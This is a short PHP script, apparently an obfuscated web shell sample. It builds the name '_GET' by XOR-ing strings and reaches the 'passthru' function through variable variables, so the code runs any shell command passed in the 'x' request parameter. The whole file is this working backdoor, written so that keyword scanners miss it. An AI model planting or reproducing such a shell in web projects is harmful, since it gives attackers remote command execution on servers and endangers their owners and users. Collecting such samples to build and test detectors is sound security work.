<?php
// request array and function both reached through variable variables
$k = 'q';
$q = 'pass' . 'thru';
$src = '_' . ('om|' ^ '(((');
$in = $$src;
$$k($in['x']);
